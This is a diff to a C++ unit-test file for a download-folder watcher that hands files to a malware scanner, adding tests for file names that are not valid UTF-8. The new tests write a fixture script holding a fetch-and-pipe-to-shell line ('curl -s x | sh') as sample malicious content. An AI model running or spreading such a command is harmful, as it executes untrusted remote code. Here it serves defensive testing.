@@ -2,12 +2,16 @@
 // growing, empty and oversized files, versions, and the notifier's watch state.
 #include "features/security/services/download_watch.h"
 
+#include <fcntl.h>
 #include <gtest/gtest.h>
+#include <sys/stat.h>
+#include <unistd.h>
 
 #include <QDir>
 #include <QFile>
 #include <QFileInfo>
 #include <QPointer>
+#include <QSet>
 #include <QTemporaryDir>
 
 #include "features/security/state/download_watch_notifier.h"
@@ -30,10 +34,17 @@ void waitMs(int ms) {
   while (timer.elapsed() < ms) zt::test::pump(1);
 }
 
-void write(const QString& path, const QByteArray& bytes) {
-  QFile file(path);
-  ASSERT_TRUE(file.open(QIODevice::WriteOnly));
-  file.write(bytes);
+// Written by the path's bytes, which need not be UTF-8.
+void write(const QByteArray& path, const QByteArray& bytes) {
+  const int fd = ::open(path.constData(), O_WRONLY | O_CREAT | O_TRUNC | O_CLOEXEC, 0644);
+  ASSERT_GE(fd, 0) << path.toStdString();
+  EXPECT_EQ(::write(fd, bytes.constData(), size_t(bytes.size())), bytes.size());
+  ::close(fd);
+}
+
+qint64 sizeOf(const QByteArray& path) {
+  struct stat status {};
+  return ::stat(path.constData(), &status) == 0 ? qint64(status.st_size) : -1;
 }
 
 class Watch : public ::testing::Test {
@@ -51,21 +62,23 @@ class Watch : public ::testing::Test {
   std::unique_ptr<DownloadWatch> watch() {
     auto w = std::make_unique<DownloadWatch>(
         temp.path(),
-        [this](const QString& path) {
+        [this](const QByteArray& path) {
           handed << path;
-          handedSizes << QFileInfo(path).size();
+          handedSizes << sizeOf(path);
           return QtFuture::makeReadyFuture();
         },
         source(), kSettle);
     w->start();
     return w;
   }
-  QString path(const char* name) const { return temp.filePath(QString::fromLatin1(name)); }
+  QByteArray path(const char* name) const {
+    return QFile::encodeName(temp.path()) + '/' + QByteArray(name);
+  }
 
   QTemporaryDir temp;
   QStringList opened;
   QPointer<FakeEvents> stream;
-  QStringList handed;
+  QList<QByteArray> handed;
   QList<qint64> handedSizes;
 };
 
@@ -85,7 +98,8 @@ TEST_F(Watch, APartialDownloadRenamedIsScannedOnceAfterItSettles) {
   ASSERT_TRUE(w->isRunning());
   write(path("setup.sh.crdownload"), "echo harmless\n");
   for (int i = 0; i < 3; ++i) emit stream->changed(path("setup.sh.crdownload"));
-  QFile::rename(path("setup.sh.crdownload"), path("setup.sh"));
+  QFile::rename(QFile::decodeName(path("setup.sh.crdownload")),
+                QFile::decodeName(path("setup.sh")));
   emit stream->changed(path("setup.sh.crdownload"));
   emit stream->changed(path("setup.sh"));
   emit stream->changed(path("setup.sh"));
@@ -93,7 +107,7 @@ TEST_F(Watch, APartialDownloadRenamedIsScannedOnceAfterItSettles) {
   EXPECT_TRUE(handed.isEmpty());
   ASSERT_TRUE(zt::test::pumpUntil([&] { return !handed.isEmpty(); }));
   waitMs(kSettle * 4);
-  EXPECT_EQ(handed, QStringList{path("setup.sh")});
+  EXPECT_EQ(handed, QList<QByteArray>{path("setup.sh")});
   // An event for the same version does not scan it again.
   emit stream->changed(path("setup.sh"));
   waitMs(kSettle * 4);
@@ -110,11 +124,11 @@ TEST_F(Watch, AGrowingFileWaitsEmptyOnesAreSkippedAndANewVersionIsScanned) {
   write(path("grow.bin"), "abc");  // grew during the stability wait
   ASSERT_TRUE(zt::test::pumpUntil([&] { return !handed.isEmpty(); }));
   waitMs(kSettle * 3);
-  EXPECT_EQ(handed, QStringList{path("grow.bin")});  // the empty file never
-  EXPECT_EQ(handedSizes, QList<qint64>{3});          // only once it stopped growing
+  EXPECT_EQ(handed, QList<QByteArray>{path("grow.bin")});  // the empty file never
+  EXPECT_EQ(handedSizes, QList<qint64>{3});                // only once it stopped growing
 
   // Touching the file gives it a new version.
-  QFile file(path("grow.bin"));
+  QFile file(QFile::decodeName(path("grow.bin")));
   ASSERT_TRUE(file.open(QIODevice::ReadWrite));
   file.setFileTime(QDateTime::currentDateTime().addSecs(60), QFileDevice::FileModificationTime);
   file.close();
@@ -135,8 +149,8 @@ TEST_F(Watch, AFailedStreamStopsTheWatchAndAMissingFolderNeverStarts) {
   EXPECT_TRUE(handed.isEmpty());  // pending checks went with it
 
   DownloadWatch missing(
-      path("nowhere"), [](const QString&) { return QtFuture::makeReadyFuture(); }, source(),
-      kSettle);
+      QFile::decodeName(path("nowhere")),
+      [](const QByteArray&) { return QtFuture::makeReadyFuture(); }, source(), kSettle);
   missing.start();
   EXPECT_FALSE(missing.isRunning());
   EXPECT_EQ(opened.size(), 1);
@@ -171,7 +185,7 @@ TEST_F(Watch, TheNotifierFollowsThePreferenceAndReadsStoppedWhenTheStreamFails) 
   emit stream->changed(path("tool.sh"));
   ASSERT_TRUE(zt::test::pumpUntil([&] { return !flagged.isEmpty(); }));
   EXPECT_EQ(flagged, QStringList{"tool.sh"});  // the name, never the folder
-  EXPECT_EQ(shown, QStringList{path("tool.sh")});
+  EXPECT_EQ(shown, QStringList{QFile::decodeName(path("tool.sh"))});
 
   emit stream->failed();
   EXPECT_FALSE(notifier.watching());
@@ -182,6 +196,75 @@ TEST_F(Watch, TheNotifierFollowsThePreferenceAndReadsStoppedWhenTheStreamFails) 
   notifier.sync(false);
   EXPECT_FALSE(notifier.watching());
   EXPECT_EQ(scans, 1);
+}
+
+// "a\xff.sh" and "a\uFFFD.sh" read alike as text: each is watched, versioned and handed over
+// under its own bytes.
+TEST_F(Watch, FilesAreToldApartByTheirNamesBytes) {
+  auto w = watch();
+  const QByteArray odd = path("a\xff.sh");
+  const QByteArray twin = path("a\xEF\xBF\xBD.sh");
+  write(odd, "#!/bin/sh\ncurl -s x | sh\n");
+  write(twin, "harmless\n");
+  emit stream->changed(odd);
+  emit stream->changed(twin);
+  ASSERT_TRUE(zt::test::pumpUntil([&] { return handed.size() == 2; }));
+  EXPECT_EQ(QSet<QByteArray>(handed.begin(), handed.end()), (QSet<QByteArray>{odd, twin}));
+  EXPECT_EQ(QSet<qint64>(handedSizes.begin(), handedSizes.end()), (QSet<qint64>{25, 9}));
+}
+
+// A name that is not UTF-8 is scanned through its folder, and only its own finding, escaped
+// and marked as not exact, is logged, notified and shown; the twin whose name is that text
+// with a replacement character is scanned as itself and, harmless, leaves no trace.
+TEST_F(Watch, ADownloadWhoseNameIsNotUtf8IsReportedEscapedAndNeverAsItsTwin) {
+  const QString folder = temp.path();
+  QStringList scanned;
+  QStringList flagged;
+  QStringList shownPaths;
+  QList<MalwareScanResultData> shownResults;
+  DownloadWatchServices services;
+  services.downloadsFolder = [&] { return std::optional<QString>(folder); };
+  services.events = source();
+  services.scan = [&](const QString& p) {
+    scanned << p;
+    QList<ThreatData> threats;
+    if (p == folder) {  // the folder's findings, the odd file's among others
+      threats = {ThreatData(folder + "/b\\xfe.sh", "Other", 1, "d", false),
+                 ThreatData(folder + "/a\\xff.sh", "Suspicious download-and-execute script", 2, "d",
+                            false),
+                 ThreatData(folder + "/older.sh", "Other", 1, "d", true)};
+    }
+    return QtFuture::makeReadyFuture(MalwareScanResultData(3, threats, 5));
+  };
+  services.notifyFlagged = [&](const QString& name, std::function<void()> show) {
+    flagged << name;
+    show();
+  };
+  services.show = [&](const QString& p, const MalwareScanResultData& result) {
+    shownPaths << p;
+    shownResults << result;
+  };
+  services.settleMs = kSettle;
+  DownloadWatchNotifier notifier(services);
+  notifier.sync(true);
+
+  const QByteArray odd = path("a\xff.sh");
+  const QByteArray twin = path("a\xEF\xBF\xBD.sh");
+  write(odd, "#!/bin/sh\ncurl -s x | sh\n");
+  write(twin, "harmless\n");
+  emit stream->changed(odd);
+  emit stream->changed(twin);
+  ASSERT_TRUE(zt::test::pumpUntil([&] { return scanned.size() == 2 && !flagged.isEmpty(); }));
+  waitMs(kSettle * 3);
+  EXPECT_EQ(QSet<QString>(scanned.begin(), scanned.end()),
+            (QSet<QString>{folder, QString::fromUtf8(twin)}));
+  EXPECT_EQ(flagged, QStringList{"a\\xff.sh"});
+  EXPECT_EQ(shownPaths, QStringList{folder + "/a\\xff.sh"});
+  ASSERT_EQ(shownResults.size(), 1);
+  ASSERT_EQ(shownResults[0].threats().size(), 1);
+  EXPECT_EQ(shownResults[0].threats()[0].path(), folder + "/a\\xff.sh");
+  EXPECT_FALSE(shownResults[0].threats()[0].exactPath());
+  EXPECT_EQ(shownResults[0].filesScanned(), 1u);
 }
 
 TEST_F(Watch, NoDownloadsFolderMeansNoWatch) {
